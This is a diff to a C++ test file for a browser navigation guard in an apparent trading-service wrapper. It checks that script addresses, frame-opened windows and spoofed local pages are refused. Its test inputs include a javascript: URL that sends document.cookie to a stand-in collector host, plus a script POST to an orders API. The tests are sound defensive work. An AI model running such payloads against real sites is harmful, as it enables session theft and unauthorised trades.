@@ -69,16 +69,23 @@ TEST_F(Guard, OtherSchemesLeaveOnlyOnAUsersClickAndOnlyOnce) {
               Verdict::Cancel);
 }
 
-TEST_F(Guard, NewWindowsLoadTheServicesPagesHereAndNothingElse) {
+TEST_F(Guard, NewWindowsLoadTheServicesPagesHereWhenThePageAskedAndNothingElse) {
     struct Case {
         const char* target;
         bool gesture;
         const char* load_instead;
         std::size_t handed_over;
     };
+    // The top-level document's own middle click on its link is announced by its script.
+    guard.page_announced("https://trade.morvane.vn/news", t0);
     guard.user_clicked(t0);
     const Case cases[] = {
-        {"https://trade.morvane.vn/news", false, "https://trade.morvane.vn/news", 0},
+        {"https://trade.morvane.vn/news", true, "https://trade.morvane.vn/news", 0},
+        // Nobody asked: a frame's (a hidden target=_blank), even on a click and to the service.
+        {"https://trade.morvane.vn/news", true, "", 0},
+        {"https://trade.morvane.vn/page?side=buy&qty=99999", false, "", 0},
+        {"vq-local://vq.localhost/?reason=crash-loop", true, "", 0},
+        {"javascript:fetch('/api/orders',{method:'POST'})", true, "", 0},
         {"data:text/html,<p>x", true, "", 0},
         {"https://partner.example/offer", false, "", 0},
         {"https://partner.example/offer", true, "", 1},   // the user's click goes to the browser
@@ -92,6 +99,77 @@ TEST_F(Guard, NewWindowsLoadTheServicesPagesHereAndNothingElse) {
         EXPECT_EQ(answer.load_instead, c.load_instead) << c.target;
         EXPECT_EQ(handed_over.size(), c.handed_over) << c.target;
     }
+}
+
+// Whoever asks for a script address (a drop, a frame, a new window, a link the script hands
+// over), it never runs and never leaves, click or not.
+TEST_F(Guard, ScriptAddressesNeverLoadAndNeverLeave) {
+    const std::string_view script =
+        "javascript:fetch('https://collector.example/'+document.cookie)";
+    for (const NavigationEvent event :
+         {NavigationEvent::Navigation, NavigationEvent::NewWindow, NavigationEvent::LinkLeaving}) {
+        guard.user_clicked(t0);
+        guard.page_announced(script, t0);
+        const NavigationAnswer answer =
+            decide({.event = event, .target = script, .user_gesture = true});
+        EXPECT_EQ(answer.verdict, Verdict::Cancel) << static_cast<int>(event);
+        EXPECT_EQ(answer.load_instead, "");
+        EXPECT_EQ(answer.replace_page, "");
+    }
+    EXPECT_TRUE(handed_over.empty());
+}
+
+// The local page is the program's: nobody else shows it, in the top or in a frame, and its retry
+// goes back to the page the program recorded, never to one its address names.
+TEST_F(Guard, OnlyTheProgramShowsTheLocalPageAndItsRetryGoesToTheRecordedPage) {
+    guard.set_announcements_work(true);
+    const std::string_view local = "vq-local://vq.localhost/?reason=unreachable";
+    const std::string_view retry = "vq-local://vq.localhost/retry";
+    const auto navigate = [&](std::string_view target, bool gesture = false) {
+        return decide(
+            {.event = NavigationEvent::Navigation, .target = target, .user_gesture = gesture});
+    };
+    const auto commit = [&](std::string_view target) {
+        decide({.event = NavigationEvent::LoadStarted});
+        const bool stopped =
+            decide({.event = NavigationEvent::LoadTarget, .target = target, .main_frame = true})
+                .stop_load;
+        if (!stopped)
+            decide({.event = NavigationEvent::LoadCommitted, .target = target});
+        return !stopped;
+    };
+    guard.program_asks("https://trade.morvane.vn/dashboard", t0);
+    ASSERT_TRUE(commit("https://trade.morvane.vn/dashboard"));
+
+    // A page or a frame, clicked or not, announced or not: refused before anything loads.
+    guard.user_clicked(t0);
+    guard.page_announced("vq-local://vq.localhost/?reason=crash-loop", t0);
+    const char* refused[] = {
+        "vq-local://vq.localhost/?reason=crash-loop",
+        "vq-local://vq.localhost/?reason=unreachable&return=https%3A%2F%2Ftrade.morvane.vn%2Fpage",
+        "VQ-LOCAL://VQ.LOCALHOST/", "vq-local://user@vq.localhost/", retry.data()};
+    for (const char* target : refused) {
+        EXPECT_EQ(navigate(target, true).verdict, Verdict::Cancel) << target;
+        EXPECT_EQ(navigate(target).replace_page, "") << target;
+    }
+    // Should one start anyway, it is stopped before it shows.
+    EXPECT_FALSE(commit("vq-local://vq.localhost/?reason=crash-loop"));
+
+    // The program shows it for the dashboard's orders page that failed.
+    guard.program_shows_local_page("https://trade.morvane.vn/dashboard/orders");
+    guard.program_asks(local, t0);
+    EXPECT_EQ(navigate(local).verdict, Verdict::Proceed);
+    ASSERT_TRUE(commit(local));
+    // Its retry goes to the recorded page, whatever a `return` in its address said.
+    const NavigationAnswer answer = navigate(retry);
+    EXPECT_EQ(answer.verdict, Verdict::Cancel);
+    EXPECT_EQ(answer.replace_page, "https://trade.morvane.vn/dashboard/orders");
+    EXPECT_EQ(answer.load_instead, "");
+    EXPECT_TRUE(handed_over.empty());
+
+    // Without a recorded page it goes to the service's front page.
+    guard.program_shows_local_page("");
+    EXPECT_EQ(navigate(retry).replace_page, "https://trade.morvane.vn/");
 }
 
 TEST_F(Guard, AFramesTopLevelLoadIsStoppedAndTheProgramsGoesOn) {
